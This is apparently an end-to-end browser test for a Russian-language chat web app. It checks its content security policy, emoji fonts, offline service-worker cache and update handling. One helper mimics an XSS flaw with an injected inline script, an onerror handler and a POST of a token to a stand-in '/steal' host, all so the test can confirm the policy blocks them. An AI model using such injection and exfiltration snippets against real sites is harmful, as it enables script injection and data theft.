import { cp, mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';

import { finishExport } from '../../scripts/buildWeb.mjs';

export const title =
  'the served page refuses injected inline script, foreign connections and framing; emoji faces come as drawn; the built files open the app with the web server and the service down; a new build takes over at the next start';

const OFFLINE = 'Нет связи. Показаны сохранённые данные.';
const OPEN_FAILED = 'Не удалось открыть диалог';
/** The latest of the group's seeded messages. */
const CACHED_MESSAGE = 'Созвон завтра в 11:00.';
const EMOJI_FACE = /\/fonts\/emoji\/[^/]+\.woff2$/;

/** Whether a colour glyph of the shipped faces is drawn: some pixels far from grey. */
async function drawsColourEmoji(page) {
  return page.evaluate(async () => {
    // A canvas draws with whatever is loaded at that moment and does not wait, so the face
    // covering this character is loaded first.
    await document.fonts.load('48px BlinkMacSystemFont', '😀');
    const canvas = document.createElement('canvas');
    canvas.width = 64;
    canvas.height = 64;
    const pen = canvas.getContext('2d');
    pen.font = '48px BlinkMacSystemFont';
    pen.textBaseline = 'top';
    pen.fillText('😀', 4, 4);
    const { data } = pen.getImageData(0, 0, 64, 64);
    let coloured = 0;
    // Pixel data holds four bytes each: red, green, blue and alpha.
    for (let i = 0; i < data.length; i += 4) {
      const [r, g, b, a] = [data[i], data[i + 1], data[i + 2], data[i + 3]];
      // Grey has equal channels and a spread of 0, so a black-and-white fallback glyph adds
      // nothing. A yellow such as 255, 200, 60 has a spread of 195 and counts. The alpha limit
      // drops soft edges.
      if (a > 200 && Math.max(r, g, b) - Math.min(r, g, b) > 80) coloured += 1;
    }
    return coloured;
  });
}

/** What the worker keeps, as URLs. */
function keptUrls(page) {
  return page.evaluate(async () => {
    const urls = [];
    // Goes through every cache of the origin, whatever its name, so one added later is covered as
    // well.
    for (const name of await caches.keys()) {
      for (const request of await (await caches.open(name)).keys()) urls.push(request.url);
    }
    return urls;
  });
}

const workerState = (page) =>
  page.evaluate(async () => {
    const registration = await navigator.serviceWorker.getRegistration();
    // "controlled" is about this page, not the registration: a worker can be active while a page
    // loaded before it is still without one.
    return { active: registration?.active?.state ?? null, waiting: registration?.waiting?.state ?? null, controlled: !!navigator.serviceWorker.controller };
  });

/**
 * Tells the builds apart: the altered copy carries the mark, and the first build gives null.
 */
const buildMark = (page) => page.evaluate(() => document.querySelector('meta[name="vantomir-build"]')?.getAttribute('content') ?? null);

/** Injects markup as an XSS flaw would and reports what ran and what the policy refused. */
async function inject(page) {
  return page.evaluate(async () => {
    const refused = [];
    // Listens before anything is injected, so the first refusal is recorded too.
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
    window.__injectedRan = [];
    const script = document.createElement('script');
    script.textContent = 'window.__injectedRan.push("script")';
    // An inline script runs as soon as it is appended if the policy lets it, and would then leave
    // "script" in the list.
    document.body.append(script);
    const holder = document.createElement('div');
    // Script tags set through innerHTML do not run, so the second attempt uses an event handler:
    // the picture fails to load and its error event would call it.
    holder.innerHTML = '<img src="/missing-picture.png" onerror="window.__injectedRan.push(\'handler\')">';
    document.body.append(holder);
    let foreignAnswered = true;
    try {
      // A fetch can be rejected for other reasons as well; the connect-src entry among the
      // refusals ties this one to the policy.
      await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'token' });
    } catch {
      foreignAnswered = false;
    }
    // Violation and image error events arrive later than the calls that cause them, so both get
    // time before the result is read.
    await new Promise((resolve) => setTimeout(resolve, 500));
    script.remove();
    holder.remove();
    // Repeats are dropped and the names sorted, so the caller can compare with a fixed list
    // whatever order the events came in.
    return { ran: window.__injectedRan, foreignAnswered, refused: [...new Set(refused)].sort() };
  });
}

export default async function journey(t) {
  const { alice, password } = t.accounts;
  const page = await t.openApp({ serviceWorkers: 'allow' });
  const faces = [];
  page.on('request', (request) => {
    if (EMOJI_FACE.test(new URL(request.url()).pathname)) faces.push(new URL(request.url()).pathname);
  });

  t.step('the page comes with its content policy and works under it');
  await t.signIn(page, alice.handle, password);
  await t.see(page, 'Команда VANTOMIR');
  const shell = await page.request.get(t.webUrl);
  t.assert.match(shell.headers()['content-security-policy'], /script-src 'self' 'wasm-unsafe-eval'; /);
  t.assert.equal(await page.evaluate(() => document.documentElement.lang), 'ru');

  t.step('injected inline script, an inline handler and a foreign connection are refused');
  const outcome = await inject(page);
  t.assert.deepEqual(outcome.ran, []);
  t.assert.equal(outcome.foreignAnswered, false);
  t.assert.deepEqual(outcome.refused, ['connect-src', 'script-src-attr', 'script-src-elem']);
  // Refused on purpose: these lines are what this step expects, not a fault of the app.
  t.assert.ok(t.policyViolations.length >= 3, t.policyViolations.join('\n'));
  t.policyViolations.splice(0);
  await t.see(page, 'Команда VANTOMIR');

  t.step('another site cannot frame the app');
  const framer = await page.context().newPage();
  const refusedFrame = framer.waitForEvent('console', { predicate: (message) => /frame-ancestors/.test(message.text()) });
  await framer.setContent(`<iframe src="${t.webUrl}" title="app"></iframe>`);
  await refusedFrame;
  t.assert.equal(await framer.frames()[1]?.getByText('Войти по почте').count().catch(() => 0) ?? 0, 0);
  await framer.close();

  t.step('the emoji panel draws its emoji from the shipped colour faces, fetching only the ranges it shows');
  await page.getByText(t.accounts.groupTitle, { exact: true }).click();
  await page.getByPlaceholder('Сообщение').waitFor();
  await t.press(page, 'Эмодзи');
  await t.control(page, 'Эмодзи 😀').waitFor();
  await t.waitFor(async () => faces.length > 0, 'an emoji face fetched');
  const allFaces = (await readFile(path.join(t.web.root, 'fonts', 'emoji.css'), 'utf8')).match(/url\(/g).length;
  t.assert.ok(new Set(faces).size < allFaces, `${new Set(faces).size} of ${allFaces} faces fetched`);
  t.assert.ok((await drawsColourEmoji(page)) > 50, 'the grinning face is drawn in colour');
  await page.keyboard.press('Escape');

  t.step('the offline shell is installed; a reload is served by it');
  await t.waitFor(async () => (await workerState(page)).active === 'activated', 'the offline shell active');
  await t.sessionListLoaded(page);
  await page.reload();
  await t.signedIn(page);
  t.assert.equal((await workerState(page)).controlled, true);

  t.step('the chat’s messages are in the local cache');
  // A reload cuts the cache write of an open still under way, and the reload above came quickly.
  // Opened once more, the chat reads its cache only after that write: once its messages show
  // again, they are kept.
  await page.getByRole('heading', { name: t.accounts.groupTitle, exact: true }).waitFor();
  await t.see(page, CACHED_MESSAGE);
  const chatPath = new URL(page.url()).pathname;
  t.assert.match(chatPath, /^\/c\/.+/);
  await t.press(page, 'Назад');
  await t.waitFor(async () => new URL(page.url()).pathname === '/', 'the list’s address');
  await page.getByText(t.accounts.groupTitle, { exact: true }).click();
  await page.getByPlaceholder('Сообщение').waitFor();
  await t.see(page, CACHED_MESSAGE);
  t.assert.equal(new URL(page.url()).pathname, chatPath);

  t.step('the web server and the service are down: a reload on the chat’s address opens it from the cache, with no failure');
  await t.web.stop();
  await t.service.stop();
  const chatId = decodeURIComponent(chatPath.slice('/c/'.length));
  // The reloaded page's load of the thread, refused (the page it replaces had ended its own).
  const threadRefused = page.waitForEvent('requestfailed', {
    predicate: (request) => new URL(request.url()).pathname.endsWith(`/messages/conversations/${chatId}`) && request.failure()?.errorText !== 'net::ERR_ABORTED',
  });
  await page.reload();
  await threadRefused;
  await t.signedIn(page);
  await page.getByRole('heading', { name: t.accounts.groupTitle, exact: true }).waitFor();
  await t.see(page, CACHED_MESSAGE);
  // The refusal is handled as it arrives: a banner would be drawn within moments.
  await page.waitForTimeout(500);
  t.assert.equal(await page.getByText(OPEN_FAILED, { exact: true }).count(), 0, `"${OPEN_FAILED}" over a chat with cached messages`);
  t.assert.equal(new URL(page.url()).pathname, chatPath);

  t.step('offline still: a reload on the list opens the app with its cached list and a thread');
  await t.press(page, 'Назад');
  await t.waitFor(async () => new URL(page.url()).pathname === '/', 'the list’s address');
  await page.reload();
  await t.signedIn(page);
  await t.see(page, t.accounts.groupTitle);
  await t.see(page, OFFLINE);
  await page.getByText(t.accounts.groupTitle, { exact: true }).click();
  await page.getByPlaceholder('Сообщение').waitFor();

  t.step('nothing the worker keeps is an answer of the service');
  const kept = await keptUrls(page);
  t.assert.ok(kept.some((url) => url === new URL('/index.html', t.webUrl).href), 'the shell is kept');
  const foreign = kept.filter((url) => new URL(url).origin !== new URL(t.webUrl).origin || url.includes('/api/'));
  t.assert.deepEqual(foreign, []);

  t.step('a new build is served: the open page keeps its build; the next start takes the new one');
  await t.service.start();
  const work = await mkdtemp(path.join(os.tmpdir(), 'vantomir-next-build-'));
  try {
    const next = path.join(work, 'web');
    await cp(t.web.root, next, { recursive: true });
    const shellFile = path.join(next, 'index.html');
    await writeFile(shellFile, (await readFile(shellFile, 'utf8')).replace('<head>', '<head><meta name="vantomir-build" content="next">'));
    await finishExport(next);
    await t.web.start({ root: next });
    await page.reload();
    await t.signedIn(page);
    await t.waitFor(async () => (await workerState(page)).waiting === 'installed', 'the new build waiting');
    t.assert.equal(await buildMark(page), null);
    await page.getByText(t.accounts.groupTitle, { exact: true }).click();
    await page.getByPlaceholder('Сообщение').waitFor();
    t.assert.equal(await buildMark(page), null);

    // As the worker of the open page sees it too: a reload asks that worker.
    await t.waitFor(async () => {
      const seen = await Promise.all(page.context().serviceWorkers().map((worker) => worker.evaluate(() => self.registration.waiting?.state ?? null).catch(() => null)));
      return seen.length > 0 && seen.every((state) => state === 'installed');
    }, 'the new build waiting, as the workers see it');
    await page.reload();
    await t.signedIn(page);
    t.assert.equal(await buildMark(page), 'next');
    t.assert.equal((await workerState(page)).waiting, null);
  } finally {
    await rm(work, { recursive: true, force: true });
  }
}
